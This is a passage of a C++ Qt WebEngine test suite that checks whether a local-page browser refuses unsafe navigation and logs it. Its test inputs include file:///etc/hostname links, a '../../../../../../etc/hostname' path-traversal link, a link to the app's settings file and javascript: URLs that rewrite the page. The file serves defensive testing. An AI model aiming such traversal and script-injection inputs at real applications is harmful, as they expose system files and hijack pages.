        {"web page reaching a file", QUrl("file:///etc/hostname"), R::ResourceTypeImage, web, false},
        {"web page showing our picture", file("Html/images/x.png"), R::ResourceTypeImage, web, false},
        {"web page framing our page", file("Html/conditions.html"), R::ResourceTypeSubFrame, web, false},
    };
    // Each case gives the request's address, its kind and the page that made it.
    for (const auto& c : cases)
        EXPECT_EQ(NavigationRule::MayRequest(c.url, c.type, c.firstParty), c.allowed) << c.name;
}

TEST_F(PageSafetyTest, LinksAndLoadsOutsideTheRulesAreRefusedAndLogged)
{
    // Three links out: a file address, a path climbing far above the page, and our settings.
    data.writeFile(QStringLiteral("Html/links.html"),
                   "<html><body><a id=file href=\"file:///etc/hostname\">file</a>"
                   "<a id=up href=\"../../../../../../etc/hostname\">up</a>"
                   "<a id=settings href=\"nimbora://data/settings.ini\">settings</a></body></html>");
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
    const QUrl links = own(QStringLiteral("Html/links.html"));
    ASSERT_TRUE(loadAndWait(view.get(), links));
    // After each click the view must still show the links page.
    for (const char* id : {"file", "up", "settings"}) {
        Evaluate(view.get(), QStringLiteral("document.getElementById('%1').click()").arg(QLatin1String(id)));
        Pump(300);
        EXPECT_EQ(view->url(), links) << id;
    }
    // A file link from our page is refused by the engine itself, before any navigation; our
    // addresses outside the page folders by the navigation filter, with a log line.
    for (const char* refused : {"nimbora://data/etc/hostname", "nimbora://data/settings.ini"})
        EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"%1\"").arg(QLatin1String(refused))),
                  1)
            << refused << "\n"
            << log().toStdString();
    // The program itself opens no file: address either.
    const QUrl asFile = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/links.html"));
    // The program's own load of a file address is refused, logged, and the view stays where it
    // was.
    WebBrowser::Load(view.get(), asFile);
    Pump(300);
    EXPECT_EQ(view->url(), links);
    EXPECT_TRUE(log().contains(QStringLiteral("Browser: refused to open \"%1\"").arg(asFile.toString())))
        << log().toStdString();

    // Two script addresses through the two ways the program opens addresses; both are refused,
    // neither changes the page, and each logs one line.
    WebBrowser::Load(view.get(), QUrl(QStringLiteral("javascript:document.body.innerHTML='owned'")));
    WebBrowser::NavigateWithReferer(view.get(), QUrl(QStringLiteral("javascript:document.title='owned'")),
                                    QString());
    Pump(300);
    EXPECT_NE(Evaluate(view.get(), "document.body.innerHTML").toString(), QStringLiteral("owned"));
    EXPECT_NE(view->title(), QStringLiteral("owned"));
    EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"javascript:")), 2)
        << log().toStdString();
}

TEST_F(PageSafetyTest, PrintLinkPrintsWithoutScripts)
{
    // The link's "?print" resolves against the page to the page's own address with that query,
    // which IsPrintRequest accepts.
    data.writeFile(QStringLiteral("Html/forecast.html"),
                   "<html><body><span id=\"printer\"><a id=p href=\"?print\">Print</a></span></body></html>");
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
    const QUrl page = own(QStringLiteral("Html/forecast.html"));
    ASSERT_TRUE(loadAndWait(view.get(), page));
    int printRequests = 0;
    // Connected after the page has loaded, so only the click counts.
    QObject::connect(view->page(), &QWebEnginePage::printRequested, view.get(), [&] { ++printRequests; });
    Evaluate(view.get(), "document.getElementById('p').click()");
    // Clicking must ask to print exactly once, without leaving the page.
    ASSERT_TRUE(WaitUntil([&] { return printRequests == 1; }));
    EXPECT_EQ(view->url(), page);
    // The print dialog is open for the user; close it unprinted.
    auto* dialog = view->findChild<QPrintDialog*>();
    ASSERT_NE(dialog, nullptr);
    dialog->reject();
}
